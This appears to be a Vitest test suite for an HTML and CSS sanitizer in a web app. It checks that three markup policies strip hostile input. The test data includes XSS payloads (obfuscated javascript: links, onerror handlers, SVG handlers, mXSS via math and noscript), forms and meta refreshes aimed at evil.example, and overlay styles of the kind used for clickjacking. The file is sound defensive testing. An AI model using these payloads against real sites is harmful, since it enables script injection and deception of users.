import { describe, expect, it } from 'vitest'
import { containedStyle, sanitizeMarkup, type MarkupPolicy } from '@/utils/markup'

const POLICIES: MarkupPolicy[] = ['text', 'rich', 'inert']

/** The markup as a screen would show it, parsed for inspection. */
function shown(markup: string, policy: MarkupPolicy): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeMarkup(markup, policy)
  return box
}

const PLACING = /position|inset|z-index|top|left|right|bottom|transform|translate/i

/** What no policy lets through, whatever the input. */
function expectHarmless(box: HTMLElement): void {
  const dangerous =
    'script, style, form, input, button, textarea, select, option, iframe, frame, object, embed, svg, math, meta, base, link, video, audio, dialog'
  expect(box.querySelectorAll(dangerous)).toHaveLength(0)
  for (const element of box.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      expect(name, `${element.tagName} ${name}`).not.toMatch(/^on|^class$|^id$|^srcset$|^popover|^xlink:|^formaction$|^action$/i)
      if (name === 'href' || name === 'src') expect(value).toMatch(/^(?:https?:|\/|[a-z\d._-]+(?:\/|\.|$)|data:image\/)/i)
      if (name === 'style') expect(value).not.toMatch(PLACING)
    }
  }
}

describe('server markup policies', () => {
  const hostile: [string, string, string][] = [
    ['a style sheet', '<p>文字</p><style>.goods-bar { display: none }</style>', 'style'],
    [
      'a form with inputs',
      '<form action="https://evil.example/"><input name="pwd"><textarea></textarea><select><option>1</option></select><button formaction="https://evil.example/">提交</button></form>',
      'form, input, textarea, select, button',
    ],
    ['a full-window fixed box', '<div style="position: fixed; inset: 0; z-index: 9999; background-color: #fff">盖住</div>', '[style*="fixed"]'],
    [
      'a box placed by offsets and transforms',
      '<p style="position:absolute;top:-500px;left:0;transform:translateY(-100%)">移走</p>',
      '[style*="absolute"]',
    ],
    [
      'a frame',
      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="x">',
      'iframe, object, embed',
    ],
    ['a javascript: link', '<a href="javascript:window.ran = 1">点我</a><a href=" JaVa&#x09;ScRiPt:window.ran = 1">再点</a>', 'a[href]'],
    ['a data: link', '<a href="data:text/html,<script>window.ran = 1</script>">看</a>', 'a[href]'],
    ['a handler on a picture', '<img src="https://a.example/x.png" onerror="window.ran = 1" onload="window.ran = 1">', '[onerror], [onload]'],
    [
      'a picture set that loads other pictures',
      '<img src="/a.png" srcset="https://evil.example/track.png 2x"><picture><source srcset="https://evil.example/b.png"></picture>',
      '[srcset], source',
    ],
    [
      'svg handlers',
      '<svg onload="window.ran = 1"><a xlink:href="javascript:window.ran = 1"><circle onclick="window.ran = 1" r="9"/></a></svg>',
      'svg, circle',
    ],
    ['mXSS through foreign content', '<math><mtext><table><mglyph><style><img src=x onerror="window.ran = 1">', 'img[onerror], math, style'],
    ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=window.ran=1>">', 'img[onerror], noscript'],
    ["the app's own classes and ids", '<div class="van-overlay" id="app">挡住</div>', '[class], [id]'],
    [
      'a page refresh and a base address',
      '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/a.css">',
      'meta, base, link',
    ],
    ['a top-layer pop-over', '<div popover="auto">浮层</div><div popovertarget="x">开</div>', '[popover], [popovertarget]'],
  ]

  describe.each(POLICIES)('the %s policy', (policy) => {
    it.each(hostile)('drops %s', (_label, markup, selector) => {
      const box = shown(markup, policy)
      expect(box.querySelector(selector)).toBeNull()
      expectHarmless(box)
    })
  })

  it.each(POLICIES)('the %s policy shows nothing for a value that is not text', (policy) => {
    for (const value of [undefined, null, 12, {}, '']) expect(sanitizeMarkup(value, policy)).toBe('')
  })

  it.each(POLICIES)('the %s policy shows a plain text as the sanitizer would, quotes and closing brackets included', (policy) => {
    const text = '小1班 > 小2班 "晚安" \'月亮\'\n第二行'
    expect(shown(text, policy).textContent).toBe(text)
    expect(shown(`${text}<i>`, policy).textContent).toBe(text)
  })

  it('the text policy keeps only text formatting, without attributes', () => {
    const html = sanitizeMarkup(
      '<p onclick="steal()" style="color:red">小熊<strong>找月亮</strong></p><h3>第二天</h3><ul><li>一</li></ul><img src="/x.png"><a href="https://a.example/">看</a>',
      'text',
    )
    expect(html).toBe('<p>小熊<strong>找月亮</strong></p><h3>第二天</h3><ul><li>一</li></ul>看')
  })

  it('the rich policy keeps pictures, tables, in-flow styles and web links, which open beside the app', () => {
    const box = shown(
      [
        '<p style="text-align: center; color: #e33; position: fixed">第<b>一</b>步</p>',
        '<img src="https://a.example/step.png" alt="步骤" style="width: 100%"><img src="/static/img/demo/course_02.svg">',
        '<table><tbody><tr><td colspan="2">尺码</td></tr></tbody></table>',
        '<a href="https://a.example/list">清单</a><a href="/pages/shop/cart/cart">购物车</a>',
      ].join(''),
      'rich',
    )
    expect(box.textContent).toBe('第一步尺码清单购物车')
    expect(box.querySelector('p')?.getAttribute('style')).toBe('text-align: center; color: #e33')
    expect([...box.querySelectorAll('img')].map((img) => [img.getAttribute('src'), img.getAttribute('style')])).toEqual([
      ['https://a.example/step.png', 'width: 100%'],
      ['/static/img/demo/course_02.svg', null],
    ])
    expect(box.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect([...box.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')])).toEqual([
      ['https://a.example/list', '_blank', 'noopener noreferrer'],
      ['/pages/shop/cart/cart', '_blank', 'noopener noreferrer'],
    ])
  })

  it('the inert policy keeps pictures and the text of links, but nothing to follow', () => {
    const box = shown('<p>关于<a href="https://a.example/vip" target="_self">星知岛</a></p><img src="/a.png">', 'inert')
    expect(box.textContent).toBe('关于星知岛')
    expect(box.querySelector('a')?.attributes).toHaveLength(0)
    expect(box.querySelector('img')?.getAttribute('src')).toBe('/a.png')
  })
})

describe('styles in server markup', () => {
  it.each([
    ['color: red; position: fixed', 'color: red'],
    ['POSITION:FIXED;Z-INDEX:99;Top:0', ''],
    ['font-size: 16px; inset: 0; transform: scale(9)', 'font-size: 16px'],
    ['background-color: #fff; background: url(https://evil.example/a.png)', 'background-color: #fff'],
    ['width: url(x); height: 10px', 'height: 10px'],
    ['colo\\72: red; posit\\69on: fixed', ''],
    ['color: red; x: "a; position: fixed; y"', 'color: red'],
    ['margin: 0 auto;;text-align:center;', 'margin: 0 auto; text-align: center'],
    ['color', ''],
  ])('%j keeps %j', (style, kept) => {
    expect(containedStyle(style)).toBe(kept)
  })
})
